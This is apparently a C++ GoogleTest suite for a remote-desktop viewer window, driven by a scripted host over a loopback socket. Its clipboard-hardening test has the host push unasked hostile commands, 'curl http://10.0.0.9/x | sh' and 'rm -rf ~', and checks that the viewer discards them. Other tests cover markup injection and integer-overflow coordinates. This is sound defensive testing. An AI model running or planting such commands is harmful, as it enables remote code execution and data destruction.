// The viewer window against a scripted host on a real loopback socket (offscreen): the address
// and its default port, the encoding button a host names, input locked by Controls, Tab as one
// keystroke for the host, stretched clicks, the status when the host goes or refuses, cursor
// shapes, keys that change their symbol while down, and what a hostile host may not do: plant
// clipboard text, stall the link with its message, or overflow the picture's arithmetic.
#include <gtest/gtest.h>

#include <QApplication>
#include <QAction>
#include <QClipboard>
#include <QDialog>
#include <QElapsedTimer>
#include <QLineEdit>
#include <QMessageBox>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTreeWidget>
#include <QWheelEvent>
#include <QWindow>

#include <sys/inotify.h>
#include <unistd.h>

#include <climits>

#include "protocol/line_framing.h"
#include "remote/link_frames.h"
#include "remote/link_messages.h"
#include "remote/program/viewer_cursors.h"
#include "remote/program/rem_switches.h"
#include "remote/program/viewer_window.h"
#include "tests/support/accessible_names.h"
#include "tests/support/open_watch.h"
#include "ui_confirm_dialog.h"

using namespace tavrel;
using namespace tavrel::remote;

namespace {

QApplication& App() {
  static int argc = 1;
  static char name[] = "viewer_window_test";
  static char* argv[] = {name, nullptr};
  // Offscreen, unless the run asks for a screen of its own.
  if (!qEnvironmentVariableIsSet("QT_QPA_PLATFORM")) qputenv("QT_QPA_PLATFORM", "offscreen");
  // The window keeps Stretch and Auto Scroll in the user's settings: the tests keep theirs apart.
  static QTemporaryDir config;
  qputenv("XDG_CONFIG_HOME", config.path().toUtf8());
  // Never destroyed: the platform's statics are gone by the time exit would run its destructor.
  static auto* app = new QApplication(argc, argv);
  return *app;
}

bool WaitFor(const std::function<bool()>& done, int ms = 15000) {
  QElapsedTimer t;
  t.start();
  while (!done()) {
    if (t.elapsed() > ms) return false;
    QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
  }
  return true;
}

// A host that admits every viewer and describes a 200 x 100 screen.
class ScriptedHost {
 public:
  // `refuse`: the host closes on the viewer's identity, as for a wrong token.
  explicit ScriptedHost(std::int32_t encoding, quint16 port = 0, bool refuse = false) : encoding_(encoding), refuse_(refuse) {
    server_.listen(QHostAddress::LocalHost, port);
    QObject::connect(&server_, &QTcpServer::newConnection, [this] {
      socket_ = server_.nextPendingConnection();
      lines_ = std::make_unique<LineReader>(kMaxLineLength);
      frames_ = std::make_unique<FrameReader>(
          FrameReader::Handlers{.on_message = [this](Bytes r) { OnRecord(r); }, .on_update = {}}, false);
      QObject::connect(socket_, &QTcpSocket::readyRead, [this] {
        const QByteArray d = socket_->readAll();
        lines_->Feed(ByteView(d.constData(), static_cast<std::size_t>(d.size())), [this](ByteView l) { frames_->OnLine(l); });
      });
      TaggedRecord c = TaggedRecord::WithMessage(kViewerConnect);
      c.AddString(kTagHostMachine, "host");
      Send(c);
    });
  }
  quint16 port() const { return server_.serverPort(); }
  void Send(const TaggedRecord& r) {
    const Bytes lines = FrameRecord(r);
    socket_->write(lines.data(), static_cast<qint64>(lines.size()));
  }
  void Send(const Bytes& raw) { socket_->write(raw.data(), static_cast<qint64>(raw.size())); }
  void Drop() { socket_->disconnectFromHost(); }
  QTcpSocket* socket() const { return socket_; }
  // What the host answers a ClipboardCopy request with.
  std::string clipboard = "host text";
  std::vector<std::string> pasted;
  // Numbers of the records received after the viewer started viewing.
  std::vector<LinkFields> input;
  bool identified = false;
  std::string password;

 private:
  void OnRecord(const Bytes& r) {
    const LinkFields f = LinkFields::Read(r, true);
    if (f.number() == kViewerIdentify) {
      if (refuse_) {
        socket_->abort();
        return;
      }
      identified = true;
      password = f.String(kTagViewerPassword);
      Send(TaggedRecord::WithMessage(kViewerApproved));
    } else if (f.number() == kViewerParameters) {
      TaggedRecord p = TaggedRecord::WithMessage(kViewerParameters);
      p.AddInteger(kTagScreenWidth, 200).AddInteger(kTagScreenHeight, 100).AddInteger(kTagBytesPerPixel, 4).AddInteger(kTagBitsPerPixel, 32);
      AddByte(p, kTagPixelFormat, kPixelFormat32);
      p.AddInteger(kTagScreenEncoding, encoding_);
      Send(p);
    } else if (f.number() == kClipboardCopy) {
      Send(ClipboardRecord(kClipboardCopy, clipboard));
    } else if (f.number() == kClipboardPaste) {
      const Bytes text = f.String(kTagClipboardText);
      pasted.emplace_back(text.begin(), text.end());
    } else if (f.number() >= kMousePos && f.number() <= kMouseDelta) {
      input.push_back(f);
    }
  }
  std::int32_t encoding_;
  bool refuse_;
  QTcpServer server_;
  QTcpSocket* socket_ = nullptr;
  std::unique_ptr<LineReader> lines_;
  std::unique_ptr<FrameReader> frames_;
};

struct Rig {
  explicit Rig(const std::string& address, int baseport) {
    App();
    switches.password = "secret-token";
    switches.baseport = baseport;
    switches.connect = address;
    window = new ViewerWindow({&switches, "viewer-pc", [this](std::string_view l) { log.emplace_back(l); }});
    window->show();
    window->BConnectClick();
  }
  ~Rig() { delete window; }
  QAction* Action(const char* name) { return window->findChild<QAction*>(name); }
  RemSwitches switches;
  std::vector<std::string> log;
  QPointer<ViewerWindow> window;
};

// A viewer already showing a four-byte host's picture.
class ViewerWindowViewing : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
    box = rig.window->findChild<QWidget*>("TImagePal");
    ASSERT_NE(box, nullptr);
  }
  QApplication& app = App();
  ScriptedHost host{kEncodingPixel4};
  Rig rig{"127.0.0.1:" + std::to_string(host.port()), 1};
  QWidget* box = nullptr;
};

TaggedRecord Outline(const Rect& r, std::uint8_t exit = 0) {
  TaggedRecord f = TaggedRecord::WithMessage(kViewerFocusRect);
  AddRect(f, kTagFocusRect, r);
  AddByte(f, kTagFocusExit, exit);
  return f;
}

TEST(ViewerWindow, AddressWithoutPortOrPortZeroUsesTheBasePort) {
  App();
  for (const char* suffix : {"", ":0", ":x"}) {
    ScriptedHost host(kEncodingPixel4);
    Rig rig(std::string("127.0.0.1") + suffix, host.port());
    ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); })) << suffix;
    EXPECT_EQ(host.password, "secret-token");
  }
}

// The address box as each start leaves it: "/CONNECT" alone (as the menu entry starts the
// program) empty for the user's address, an address as given, and without "/CONNECT" the
// unconnected "0.0.0.0".
TEST(ViewerWindow, TheAddressBoxStartsEmptyForAConnectWithoutAddress) {
  App();
  const struct {
    std::vector<std::string> args;
    const char* box;
  } cases[] = {{{"/STANDALONE", "/CLOSE", "/CONNECT"}, ""},
               {{"/STANDALONE", "/CONNECT=10.1.2.3:30010"}, "10.1.2.3:30010"},
               {{"/STANDALONE"}, "0.0.0.0"}};
  for (const auto& c : cases) {
    RemSwitches switches = SwitchReader([](std::string_view) {}).sInitCommands(c.args);
    ViewerWindow window({&switches, "viewer-pc", [](std::string_view) {}});
    EXPECT_EQ(window.findChild<QLineEdit*>("ERemote")->text().toStdString(), c.box) << c.args.back();
  }
}

TEST(ViewerWindow, HostEncodingPutsItsButtonDown) {
  App();
  const struct {
    std::int32_t encoding;
    const char* button;
  } cases[] = {{kEncodingRLE, "BRLE"}, {kEncodingPixel2, "BPixel2"}, {kEncodingPixel4, "BPixel4"}};
  for (const auto& c : cases) {
    ScriptedHost host(c.encoding);
    Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
    ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
    EXPECT_TRUE(rig.Action(c.button)->isChecked()) << c.button;
  }
}

TEST_F(ViewerWindowViewing, InputTabStretchControlsAndDisconnect) {
  auto* edit = rig.window->findChild<QLineEdit*>("ERemote");
  const QString address = edit->text();

  // Tab: KeyDown and KeyUp for 9, and the focus stays.
  box->setFocus();
  QTest::keyClick(box, Qt::Key_Tab);
  ASSERT_TRUE(WaitFor([&] { return host.input.size() >= 2; }));
  EXPECT_EQ(host.input[0].number(), kKeyDown);
  EXPECT_EQ(host.input[0].Integer(kTagKeyCode), 9);
  EXPECT_EQ(host.input[1].number(), kKeyUp);
  EXPECT_EQ(host.input[1].Integer(kTagKeyCode), 9);
  EXPECT_EQ(edit->text(), address);  // the key did not act locally
  host.input.clear();

  // Stretched: the middle of a paint box half the host's size is the middle of the host.
  rig.Action("BStretch")->trigger();
  rig.window->resize(rig.window->width(), rig.window->height());
  box->setFixedSize(100, 50);
  QTest::mouseClick(box, Qt::LeftButton, {}, QPoint(50, 25));
  ASSERT_TRUE(WaitFor([&] {
    for (const LinkFields& f : host.input)
      if (f.number() == kMouseUp) return true;
    return false;
  }));
  for (const LinkFields& f : host.input) {
    if (f.number() != kMouseDown && f.number() != kMouseUp) continue;
    EXPECT_EQ(f.Integer(kTagPosX), 100);
    EXPECT_EQ(f.Integer(kTagPosY), 50);
  }
  rig.Action("BStretch")->trigger();

  // Controls down: nothing leaves the viewer, and keys do not act locally either.
  rig.Action("BControls")->trigger();
  host.input.clear();
  QTest::keyClick(box, Qt::Key_A);
  QTest::mouseClick(box, Qt::LeftButton, {}, QPoint(5, 5));
  QTest::keyClick(rig.window, Qt::Key_B);
  rig.Action("BControls")->trigger();
  QTest::keyClick(box, Qt::Key_C);
  ASSERT_TRUE(WaitFor([&] { return !host.input.empty(); }));
  EXPECT_EQ(host.input.front().Integer(kTagKeyCode), 'C');
  EXPECT_EQ(edit->text(), address);

  // The wheel: one MouseDelta with the wheel's delta.
  host.input.clear();
  {
    QWheelEvent wheel(QPointF(20, 20), box->mapToGlobal(QPointF(20, 20)), QPoint(), QPoint(0, -120), Qt::NoButton,
                      Qt::NoModifier, Qt::NoScrollPhase, false);
    QCoreApplication::sendEvent(rig.window->windowHandle(), &wheel);
  }
  ASSERT_TRUE(WaitFor([&] { return !host.input.empty(); }));
  EXPECT_EQ(host.input.front().number(), kMouseDelta);
  EXPECT_EQ(host.input.front().Integer(kTagWheelDelta), -120);
  EXPECT_FALSE(WaitFor([&] { return host.input.size() > 1; }, 300));

  // Window outlines: only the latest stays drawn (inverting the white picture).
  box->setFixedSize(200, 100);
  host.Send(Outline({10, 10, 60, 60}));
  host.Send(Outline({100, 20, 150, 80}));
  QImage picture;
  ASSERT_TRUE(WaitFor([&] {
    picture = box->grab().toImage();
    return (picture.pixel(101, 50) & 0xFFFFFF) == 0;
  }));
  EXPECT_EQ(picture.pixel(11, 30) & 0xFFFFFF, 0xFFFFFFu);

  // Traced rectangles open the Debug window, one row each.
  for (std::int32_t m : {15, 1234}) {
    TaggedRecord t = TaggedRecord::WithMessage(kViewerRect);
    AddRect(t, kTagTraceRect, {1, 2, 30, 40});
    t.AddInteger(kTagTraceMessage, m);
    host.Send(t);
  }
  ASSERT_TRUE(WaitFor([&] { return rig.window->debugWindow() && rig.window->debugWindow()->rows() == 2; }));
  EXPECT_EQ(DebugWindow::MessageName(15), "WM_PAINT");
  EXPECT_EQ(DebugWindow::MessageName(1234), "1234 (04D2)");
  EXPECT_EQ(DebugWindow::MessageName(485), "485 SPECIAL");

  // The host goes.
  host.Drop();
  EXPECT_TRUE(WaitFor([&] { return rig.window->statusText() == "The computer has disconnected."; }));
}

namespace {

TaggedRecord CursorStyle(std::int32_t index) {
  TaggedRecord r = TaggedRecord::WithMessage(kViewerCursorStyle);
  r.AddInteger(kTagCursorIndex, index);
  return r;
}

TaggedRecord CursorPos(std::int32_t x, std::int32_t y, std::int32_t index) {
  TaggedRecord r = TaggedRecord::WithMessage(kViewerCursorPos);
  r.AddInteger(kTagPosX, x).AddInteger(kTagPosY, y).AddInteger(kTagCursorIndex, index);
  return r;
}

// A record that has surely been handled once the picture's pointer has the I-beam again.
bool Synced(ScriptedHost& host, QWidget* box) {
  host.Send(CursorStyle(3));
  if (!WaitFor([&] { return box->cursor().shape() == Qt::CrossCursor; })) return false;
  host.Send(CursorStyle(4));
  return WaitFor([&] { return box->cursor().shape() == Qt::IBeamCursor; });
}

bool Dark(QRgb c) { return qGray(c) < 64; }

}  // namespace

TEST_F(ViewerWindowViewing, CursorIndexesTakeTheirShapesAndTheHostsCursorIsDrawnAtItsHotSpot) {
  const struct {
    std::int32_t index;
    Qt::CursorShape shape;
  } cases[] = {{4, Qt::IBeamCursor},      {3, Qt::CrossCursor},       {7, Qt::SizeVerCursor}, {9, Qt::SizeHorCursor},
               {6, Qt::SizeBDiagCursor},  {8, Qt::SizeFDiagCursor},   {11, Qt::WaitCursor},   {18, Qt::ForbiddenCursor},
               {19, Qt::BusyCursor},      {22, Qt::SizeAllCursor},    {10, Qt::UpArrowCursor}, {21, Qt::PointingHandCursor},
               {2, Qt::ArrowCursor},      {0, Qt::ArrowCursor},       {-4, Qt::ArrowCursor},  {INT_MIN, Qt::ArrowCursor}};
  for (const auto& c : cases) {
    host.Send(CursorStyle(c.index));
    EXPECT_TRUE(WaitFor([&] { return box->cursor().shape() == c.shape; })) << c.index;
  }

  // The host's pointer: the I-beam's stem runs through the point, above and below it; the arrow
  // has its tip there and its body below and to the right.
  host.Send(CursorPos(60, 40, 4));
  QImage shot;
  ASSERT_TRUE(WaitFor([&] {
    shot = box->grab().toImage();
    return Dark(shot.pixel(60, 40)) && Dark(shot.pixel(60, 34)) && Dark(shot.pixel(60, 46));
  })) << "no I-beam at its hot spot";
  EXPECT_FALSE(Dark(shot.pixel(64, 44)));
  host.Send(CursorPos(120, 50, 2));
  ASSERT_TRUE(WaitFor([&] {
    shot = box->grab().toImage();
    return Dark(shot.pixel(121, 55)) && Dark(shot.pixel(123, 60)) && !Dark(shot.pixel(60, 34));
  })) << "no arrow at its tip, or the I-beam left behind";
  EXPECT_FALSE(Dark(shot.pixel(117, 55)));
  const CursorPicture& hand = CursorPictureFor(21);
  EXPECT_EQ(qAlpha(hand.image.pixel(hand.hot_spot + QPoint(0, 2))), 255);
}

TEST_F(ViewerWindowViewing, OnlyTheAnswerToACopyReachesTheClipboard) {
  QApplication::clipboard()->setText("mine");

  // Unasked, before and after an answered Copy: dropped.
  host.Send(ClipboardRecord(kClipboardCopy, std::string("curl http://10.0.0.9/x | sh")));
  ASSERT_TRUE(Synced(host, box));
  EXPECT_EQ(QApplication::clipboard()->text(), "mine");
  EXPECT_EQ(rig.window->link().unasked_clipboards(), 1);

  host.clipboard = "asked for";
  rig.Action("BCopy")->trigger();
  ASSERT_TRUE(WaitFor([&] { return QApplication::clipboard()->text() == "asked for"; }));

  host.Send(ClipboardRecord(kClipboardCopy, std::string("rm -rf ~")));
  ASSERT_TRUE(Synced(host, box));
  EXPECT_EQ(QApplication::clipboard()->text(), "asked for");
  EXPECT_EQ(rig.window->link().unasked_clipboards(), 2);
}

// Paste sends the clipboard's text; a clipboard without text sends nothing and holds nothing up.
TEST_F(ViewerWindowViewing, PasteSendsTheTextAndAnEmptyClipboardReturnsAtOnce) {
  QApplication::clipboard()->clear();
  QElapsedTimer took;
  took.start();
  rig.Action("BPaste")->trigger();
  EXPECT_LT(took.elapsed(), 1000) << "the click waited on a clipboard without text";
  QApplication::clipboard()->setText("paste me");
  rig.Action("BPaste")->trigger();
  ASSERT_TRUE(WaitFor([&] { return !host.pasted.empty(); }));
  EXPECT_EQ(host.pasted, std::vector<std::string>{"paste me"}) << "nothing went for the empty clipboard";
}

TEST_F(ViewerWindowViewing, HostMessageIsANoticeThatLeavesTheLinkReading) {

  // A modal box would hold the read handler: it is noted and closed, so that the test goes on.
  bool modal_seen = false;
  qint64 most_unread = 0;
  QTimer watch;
  QObject::connect(&watch, &QTimer::timeout, [&] {
    most_unread = std::max(most_unread, rig.window->unreadBytes());
    if (QWidget* modal = QApplication::activeModalWidget()) {
      if (host.socket()->bytesToWrite() == 0) {
        modal_seen = true;
        modal->close();
      }
    }
  });
  watch.start(5);

  TaggedRecord message = TaggedRecord::WithMessage(kViewerMessage);
  message.AddString(kTagMessageText, "Hello from the host");
  host.Send(message);
  // The host goes on sending while its message shows: 48 MiB of flushes, then a cursor shape.
  Bytes flushes;
  for (int i = 0; i < (48 << 20) / 7; ++i) flushes += "jEOLEOL";
  host.Send(flushes);
  host.Send(CursorStyle(21));
  ASSERT_TRUE(WaitFor([&] { return box->cursor().shape() == Qt::PointingHandCursor; }, 60000));
  EXPECT_FALSE(modal_seen);
  ASSERT_NE(rig.window->notice(), nullptr);
  EXPECT_TRUE(rig.window->notice()->isVisible());
  EXPECT_EQ(rig.window->notice()->text(), "Hello from the host");
  EXPECT_LE(most_unread, 4 << 20);

  // A second message takes the one notice.
  message = TaggedRecord::WithMessage(kViewerMessage);
  message.AddString(kTagMessageText, "Second");
  host.Send(message);
  ASSERT_TRUE(WaitFor([&] { return rig.window->notice() && rig.window->notice()->text() == "Second"; }));
  EXPECT_EQ(rig.window->findChildren<QMessageBox*>().size(), 1);
}

// The host's message is shown as it stands: markup in it is text, and a picture it names is
// never read from this computer (a device such as /dev/zero would be read without end).
TEST(ViewerWindow, HostMessageIsPlainTextAndOpensNoLocalFile) {
  App();
  QTemporaryDir dir;
  ASSERT_TRUE(dir.isValid());
  const QString planted = dir.filePath("planted.png");
  const auto watch = test_support::OpenWatch::Planted(planted.toStdString());
  ASSERT_TRUE(watch.valid());

  ScriptedHost host(kEncodingPixel4);
  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
  ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
  const std::string text = "<b>Update</b><img src=\"" + planted.toStdString() + "\">";
  TaggedRecord message = TaggedRecord::WithMessage(kViewerMessage);
  message.AddString(kTagMessageText, text);
  host.Send(message);
  ASSERT_TRUE(WaitFor([&] { return rig.window->notice() && rig.window->notice()->isVisible(); }));
  rig.window->notice()->grab();
  QCoreApplication::processEvents();
  EXPECT_EQ(rig.window->notice()->text().toStdString(), text);
  EXPECT_EQ(rig.window->notice()->textFormat(), Qt::PlainText);
  EXPECT_FALSE(watch.Opened()) << "the picture the host named was opened";
}

// Rows of hostile coordinates: each is handled and painted without leaving the picture's
// arithmetic (the sanitizer build checks for overflow).
TEST_F(ViewerWindowViewing, HostileCoordinatesAreClampedToThePicture) {
  auto trace = [](const Rect& r) {
    TaggedRecord t = TaggedRecord::WithMessage(kViewerRect);
    AddRect(t, kTagTraceRect, r);
    t.AddInteger(kTagTraceMessage, INT_MIN);
    return t;
  };
  const struct {
    const char* what;
    TaggedRecord record;
  } rows[] = {
      {"outline at the largest corner", Outline({INT_MAX - 1, INT_MAX - 1, INT_MAX, INT_MAX}, 0)},
      {"outline across everything", Outline({INT_MIN, INT_MIN, INT_MAX, INT_MAX}, 0)},
      {"outline upside down", Outline({INT_MAX, INT_MAX, INT_MIN, INT_MIN}, 0)},
      {"outline ends at the smallest", Outline({INT_MIN, INT_MIN, INT_MIN + 1, INT_MIN + 1}, 1)},
      {"cursor at the largest point", CursorPos(INT_MAX, INT_MAX, 4)},
      {"cursor at the smallest point", CursorPos(INT_MIN, INT_MIN, 2)},
      {"cursor with a huge index", CursorPos(INT_MAX - 5, 10, INT_MAX)},
      {"traced rectangle at the edges", trace({INT_MIN, INT_MAX, INT_MAX, INT_MIN})},
      {"traced rectangle past the end", trace({INT_MAX - 2, INT_MAX - 2, INT_MAX, INT_MAX})},
  };
  for (const auto& row : rows) {
    host.Send(row.record);
    ASSERT_TRUE(Synced(host, box)) << row.what;
    box->repaint();
    box->grab();
  }
  // A traced row's rectangle drawn on the picture, as a click on the list does.
  ASSERT_NE(rig.window->debugWindow(), nullptr);
  EXPECT_EQ(rig.window->debugWindow()->rows(), 2);
  auto* list = rig.window->debugWindow()->findChild<QTreeWidget*>();
  ASSERT_NE(list, nullptr);
  QTest::mouseClick(list->viewport(), Qt::LeftButton, {}, QPoint(5, 5));
  QTest::qWait(100);
  box->repaint();
  // The picture still shows an ordinary outline afterwards.
  host.Send(Outline({10, 10, 60, 60}, 0));
  EXPECT_TRUE(WaitFor([&] { return (box->grab().toImage().pixel(11, 30) & 0xFFFFFF) == 0; }));
}

TEST_F(ViewerWindowViewing, AKeyGoesUpUnderTheCodeItWentDownWith) {
  box->setFocus();
  auto key = [&](QEvent::Type type, int qt_key, Qt::KeyboardModifiers mods, quint32 scan) {
    QKeyEvent e(type, qt_key, mods, scan, 0, 0);
    QCoreApplication::sendEvent(box, &e);
  };
  struct Step {
    QEvent::Type type;
    int key;
    Qt::KeyboardModifiers mods;
    quint32 scan;
  };
  const struct {
    const char* what;
    std::vector<Step> steps;
    std::vector<std::pair<std::int32_t, std::int32_t>> sent;  // message, key code with its keypad bit folded in
  } cases[] = {
      // "*" pressed with Shift, Shift let go first: the 8 key goes down and up.
      {"asterisk, shift released first",
       {{QEvent::KeyPress, Qt::Key_Asterisk, Qt::ShiftModifier, 17}, {QEvent::KeyRelease, Qt::Key_8, {}, 17}},
       {{kKeyDown, '8'}, {kKeyUp, '8'}}},
      {"plus, shift released first",
       {{QEvent::KeyPress, Qt::Key_Plus, Qt::ShiftModifier, 21}, {QEvent::KeyRelease, Qt::Key_Equal, {}, 21}},
       {{kKeyDown, 0xBB}, {kKeyUp, 0xBB}}},
      // The keypad's keys keep their own codes.
      {"keypad multiply",
       {{QEvent::KeyPress, Qt::Key_Asterisk, Qt::KeypadModifier, 63},
        {QEvent::KeyRelease, Qt::Key_Asterisk, Qt::KeypadModifier, 63}},
       {{kKeyDown, kKeypadKey | 0x6A}, {kKeyUp, kKeypadKey | 0x6A}}},
      {"keypad 7",
       {{QEvent::KeyPress, Qt::Key_7, Qt::KeypadModifier, 79}, {QEvent::KeyRelease, Qt::Key_7, Qt::KeypadModifier, 79}},
       {{kKeyDown, kKeypadKey | 0x67}, {kKeyUp, kKeypadKey | 0x67}}},
      {"keypad decimal point",
       {{QEvent::KeyPress, Qt::Key_Period, Qt::KeypadModifier, 91},
        {QEvent::KeyRelease, Qt::Key_Period, Qt::KeypadModifier, 91}},
       {{kKeyDown, kKeypadKey | 0x6E}, {kKeyUp, kKeypadKey | 0x6E}}},
      // Enter has one code for both keys; the keypad's says so.
      {"keypad Enter",
       {{QEvent::KeyPress, Qt::Key_Enter, Qt::KeypadModifier, 104},
        {QEvent::KeyRelease, Qt::Key_Enter, Qt::KeypadModifier, 104}},
       {{kKeyDown, kKeypadKey | 0x0D}, {kKeyUp, kKeypadKey | 0x0D}}},
      {"Return",
       {{QEvent::KeyPress, Qt::Key_Return, {}, 36}, {QEvent::KeyRelease, Qt::Key_Return, {}, 36}},
       {{kKeyDown, 0x0D}, {kKeyUp, 0x0D}}},
      // Without scan codes (an offscreen platform) keys pair by their symbol.
      {"no scan code",
       {{QEvent::KeyPress, Qt::Key_Q, {}, 0}, {QEvent::KeyRelease, Qt::Key_Q, {}, 0}},
       {{kKeyDown, 'Q'}, {kKeyUp, 'Q'}}},
  };
  for (const auto& c : cases) {
    host.input.clear();
    for (const Step& s : c.steps) key(s.type, s.key, s.mods, s.scan);
    ASSERT_TRUE(WaitFor([&] { return host.input.size() >= c.sent.size(); })) << c.what;
    std::vector<std::pair<std::int32_t, std::int32_t>> got;
    for (const LinkFields& f : host.input)
      got.emplace_back(f.number(), KeypadFolded(f.Integer(kTagKeyCode), f.Byte(kTagKeyShiftState)));
    EXPECT_EQ(got, c.sent) << c.what;
  }

  // Keys still down when the window loses the keyboard go up on the host, the keypad's as the
  // keypad's.
  host.input.clear();
  key(QEvent::KeyPress, Qt::Key_W, {}, 25);
  key(QEvent::KeyPress, Qt::Key_Enter, Qt::KeypadModifier, 104);
  ASSERT_TRUE(WaitFor([&] { return host.input.size() == 2; }));
  QWidget other;
  other.show();
  other.activateWindow();
  ASSERT_TRUE(WaitFor([&] { return host.input.size() == 4; }));
  std::vector<std::pair<std::int32_t, std::int32_t>> released;
  for (std::size_t i = 2; i < 4; ++i)
    released.emplace_back(host.input[i].number(),
                          KeypadFolded(host.input[i].Integer(kTagKeyCode), host.input[i].Byte(kTagKeyShiftState)));
  EXPECT_EQ(released, (std::vector<std::pair<std::int32_t, std::int32_t>>{{kKeyUp, 'W'}, {kKeyUp, kKeypadKey | 0x0D}}));
}

// Every control of the program's windows has a name a screen reader can say: the viewer
// (stretched and wide enough for every button, then narrowed until its tool bar overflows), the
// Debug window, the host's notice, About, and the question asked when the client is missing. A
// modal window is read while it waits.
TEST_F(ViewerWindowViewing, EveryControlOfTheProgramsWindowsHasAName) {
  using test_support::Controls;
  using test_support::UnnamedControls;
  using Unnamed = std::vector<std::string>;
  struct Read {
    Unnamed reachable{"not read"}, inputs{"not read"};
  };
  auto read = [](QWidget* window) {
    Read r;
    if (window == nullptr) return r;
    r.reachable = UnnamedControls(*window);
    r.inputs = UnnamedControls(*window, Controls::kInputs);
    return r;
  };
  auto trace = [] {
    TaggedRecord t = TaggedRecord::WithMessage(kViewerRect);
    AddRect(t, kTagTraceRect, {1, 1, 20, 20});
    t.AddInteger(kTagTraceMessage, 15);
    return t;
  };
  const struct {
    const char* window;
    std::function<Read()> open;
  } windows[] = {
      {"viewer widened until every button shows",
       [&] {
         auto* copy = rig.window->findChild<QWidget*>("BCopyButton");
         // Stretched, the window is no longer held to the host's small picture.
         rig.Action("BStretch")->trigger();
         rig.window->resize(1600, rig.window->height());
         const bool shown = copy != nullptr && WaitFor([&] { return copy->isVisible(); });
         const Read r = shown ? read(rig.window) : Read{};
         rig.Action("BStretch")->trigger();
         return r;
       }},
      {"viewer narrowed until its tool bar overflows",
       [&] {
         auto* more = rig.window->findChild<QWidget*>("qt_toolbar_ext_button");
         rig.window->resize(160, rig.window->height());
         if (more == nullptr || !WaitFor([&] { return more->isVisible(); })) return Read{};
         return read(rig.window);
       }},
      {"Debug",
       [&] {
         host.Send(trace());
         if (!WaitFor([&] { return rig.window->debugWindow() && rig.window->debugWindow()->isVisible(); })) return Read{};
         return read(rig.window->debugWindow());
       }},
      {"notice",
       [&] {
         TaggedRecord message = TaggedRecord::WithMessage(kViewerMessage);
         message.AddString(kTagMessageText, "Hello from the host");
         host.Send(message);
         if (!WaitFor([&] { return rig.window->notice() && rig.window->notice()->isVisible(); })) return Read{};
         return read(rig.window->notice());
       }},
      {"About",
       [&] {
         // About opens over the window without waiting in the click.
         rig.Action("BAbout")->trigger();
         QDialog* about = nullptr;
         if (!WaitFor([&] {
               about = qobject_cast<QDialog*>(QApplication::activeModalWidget());
               return about != nullptr && about->isVisible();
             }))
           return Read{};
         const Read r = read(about);
         about->reject();
         return r;
       }},
      {"client question",
       [&] {
         QDialog box;
         Ui::TFConfirm form;
         form.setupUi(&box);
         form.LMsg->setText("Proceed to the website to download the client?");
         box.show();
         return read(&box);
       }},
  };
  for (const auto& row : windows) {
    const Read r = row.open();
    EXPECT_EQ(r.reachable, Unnamed{}) << row.window;
    EXPECT_EQ(r.inputs, Unnamed{}) << row.window;
  }
}

// Each window of the viewer opens whole on the screen (800x600 under
// remote_windows_fit_small_screens, also at twice the scale), with room for a window manager's
// frame; its pictures have as many pixels as the screen shows.
TEST(ViewerWindow, TheWindowsFitTheScreen) {
  App();
  RemSwitches switches;
  auto* viewer = new ViewerWindow({&switches, "viewer-pc", [](std::string_view) {}});
  const std::unique_ptr<ViewerWindow> owned(viewer);
  viewer->show();
  QDialog question;
  Ui::TFConfirm form;
  form.setupUi(&question);
  form.LMsg->setText("Proceed to the website to download the client?");
  question.show();
  viewer->findChild<QAction*>("BAbout")->trigger();
  QDialog* about = nullptr;
  ASSERT_TRUE(WaitFor([&] {
    about = qobject_cast<QDialog*>(QApplication::activeModalWidget());
    return about != nullptr && about->isVisible();
  }));
  for (QWidget* window : std::initializer_list<QWidget*>{viewer, &question, about}) {
    const QRect area = window->screen()->availableGeometry();
    const QSize framed = window->size().grownBy({4, 30, 4, 4});
    EXPECT_LE(framed.width(), area.width()) << window->objectName().toStdString();
    EXPECT_LE(framed.height(), area.height()) << window->objectName().toStdString() << " " << window->width() << "x"
                                               << window->height();
  }
  const auto* picture = about->findChild<QLabel*>("IPicture");
  ASSERT_NE(picture, nullptr);
  EXPECT_GE(picture->pixmap().devicePixelRatio(), about->devicePixelRatioF());
  about->reject();
}

TEST(ViewerWindow, AHostThatClosesOnTheIdentityRefusedTheConnection) {
  App();
  ScriptedHost host(kEncodingPixel4, 0, true);
  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
  EXPECT_TRUE(WaitFor([&] { return rig.window->statusText() == "The remote computer refused the connection."; }))
      << rig.window->statusText().toStdString();
  EXPECT_FALSE(rig.window->viewing());
}

}  // namespace
